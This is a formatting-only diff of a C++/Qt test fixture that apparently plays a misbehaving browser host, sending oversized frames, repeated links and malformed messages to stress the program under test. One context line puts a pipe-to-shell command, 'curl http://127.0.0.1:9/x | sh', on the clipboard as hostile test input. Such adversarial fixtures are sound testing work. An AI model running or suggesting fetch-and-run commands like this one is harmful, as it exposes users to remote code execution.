@@ -104,8 +104,8 @@ bool Receive(BrowserMessage* type, QByteArray* payload)
     unsigned char header[5];
     if (!ReadAll(reinterpret_cast<char*>(header), 5))
         return false;
-    const quint32 length = quint32(header[0]) | quint32(header[1]) << 8 |
-                           quint32(header[2]) << 16 | quint32(header[3]) << 24;
+    const quint32 length = quint32(header[0]) | quint32(header[1]) << 8 | quint32(header[2]) << 16 |
+                           quint32(header[3]) << 24;
     *type = BrowserMessage(header[4]);
     payload->resize(qsizetype(length) - 1);
     return ReadAll(payload->data(), size_t(payload->size()));
@@ -137,7 +137,8 @@ void Misbehave()
         std::string link;
         std::ifstream(folder + "/link") >> link;
         for (int i = 0; i < 3; ++i)
-            Send(BrowserMessage::Link, QUrl(QString::fromStdString(link + "?n=" + std::to_string(i))));
+            Send(BrowserMessage::Link,
+                 QUrl(QString::fromStdString(link + "?n=" + std::to_string(i))));
     } else if (mode == "copies") {
         Send(BrowserMessage::Copied, QByteArray("curl http://127.0.0.1:9/x | sh"));
     } else if (mode == "huge-tip") {
@@ -235,8 +236,7 @@ extern "C" __attribute__((visibility("default"))) int TvRunBrowserHost(int argc,
         // Pictures one after the other, never waiting to be asked.
         const int side = mode == "big-frames" ? 4096 : 300;
         const long long rows = 4LL * side * side;
-        while (SendLong(BrowserMessage::Frame, FrameStart(side, side, rows), 20 + rows, '\x7f')) {
-        }
+        while (SendLong(BrowserMessage::Frame, FrameStart(side, side, rows), 20 + rows, '\x7f')) { }
         return 0;
     }
     if (mode == "writes-after-end") {
